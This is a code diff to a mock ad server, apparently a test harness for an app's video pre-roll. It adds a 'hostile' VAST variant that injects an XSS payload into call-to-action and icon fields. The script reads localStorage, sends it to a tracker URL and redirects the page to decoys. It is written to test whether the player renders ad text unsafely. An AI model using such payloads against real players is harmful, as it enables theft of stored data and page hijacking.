@@ -1,6 +1,7 @@
 // The ad network and player host the pre-roll talks to: a VAST endpoint with one linear ad of the
 // sample clip (or none, by switch), and the real Fluid Player bundled from its npm sources. The
-// ad offers no skip of its own: the app's overlay does.
+// ad offers no skip of its own: the app's overlay does. `variant=hostile` on the VAST address
+// gives the same ad with markup and script in every text the player could write into its page.
 import { createRequire } from 'node:module';
 
 import type { Context, Hono } from 'hono';
@@ -29,9 +30,58 @@ export function adPlayer(): AdPlayerScript {
   return adPlayerScript();
 }
 
-export function vastXml(origin: string, withAd: boolean): string {
+/**
+ * What the hostile answer's script does when a player runs it: marks the page and its top
+ * window, speaks on the app's channel, sends the page's stored data to the tracker, and after a
+ * moment takes the page (and, where it can, the app) elsewhere.
+ */
+export function hostileScript(origin: string): string {
+  return [
+    'window.__hostileRan=1',
+    'try{top.__hostileRan=1}catch(e){}',
+    "try{window.ReactNativeWebView.postMessage('hostile')}catch(e){}",
+    "var d='';try{d=JSON.stringify(localStorage)}catch(e){}",
+    `new Image().src='${origin}/ads/track?event=stolen&data='+encodeURIComponent(d)`,
+    `setTimeout(function(){try{top.location.href='${origin}/embed/decoy/app-moved'}catch(e){}location.href='${origin}/embed/decoy/ad-moved'},1500)`,
+  ].join(';');
+}
+
+// Text a careless player writes as markup: an image whose error handler runs the script, and a
+// script element for good measure. The script quotes with ' only, so it fits the handler's "…".
+function hostileMarkup(origin: string): string {
+  return `https://advertiser.example/icon"><img src="x" onerror="${hostileScript(origin)}"><script>${hostileScript(origin)}</script><b>`;
+}
+
+export function vastXml(origin: string, withAd: boolean, hostile = false): string {
   if (!withAd) return '<?xml version="1.0" encoding="UTF-8"?>\n<VAST version="3.0"></VAST>\n';
   const track = (event: string) => `<![CDATA[${origin}/ads/track?event=${event}]]>`;
+  const markup = `<![CDATA[${hostileMarkup(origin)}]]>`;
+  // IconClickThrough feeds the player's call-to-action button; TitleCTA feeds it when the player
+  // is told to take its text from the answer.
+  const icons = hostile
+    ? `
+            <Icons>
+              <Icon program="cta" width="1" height="1" xPosition="right" yPosition="bottom">
+                <StaticResource creativeType="image/png"><![CDATA[${origin}/media/none.png]]></StaticResource>
+                <IconClicks>
+                  <IconClickThrough>${markup}</IconClickThrough>
+                </IconClicks>
+              </Icon>
+            </Icons>`
+    : '';
+  const extensions = hostile
+    ? `
+      <Extensions>
+        <Extension type="cta">
+          <TitleCTA>
+            <MobileText>${markup}</MobileText>
+            <PCText>${markup}</PCText>
+            <DisplayUrl>${markup}</DisplayUrl>
+            <Tracking>${track('cta')}</Tracking>
+          </TitleCTA>
+        </Extension>
+      </Extensions>`
+    : '';
   return `<?xml version="1.0" encoding="UTF-8"?>
 <VAST version="3.0">
   <Ad id="velmora-sample-ad">
@@ -53,10 +103,10 @@ export function vastXml(origin: string, withAd: boolean): string {
             </VideoClicks>
             <MediaFiles>
               <MediaFile delivery="progressive" type="video/mp4" width="320" height="180"><![CDATA[${origin}/media/ad.mp4]]></MediaFile>
-            </MediaFiles>
+            </MediaFiles>${icons}
           </Linear>
         </Creative>
-      </Creatives>
+      </Creatives>${extensions}
     </InLine>
   </Ad>
 </VAST>
@@ -83,7 +133,8 @@ export function registerAdRoutes(
   };
   const vast = (c: Context) => {
     const withAd = state.adMode === 'ad' && c.req.query('idz') !== '0';
-    return c.body(vastXml(originOf(c), withAd), 200, {
+    const hostile = c.req.query('variant') === 'hostile';
+    return c.body(vastXml(originOf(c), withAd, hostile), 200, {
       'content-type': 'application/xml; charset=utf-8',
       'cache-control': 'no-store',
     });
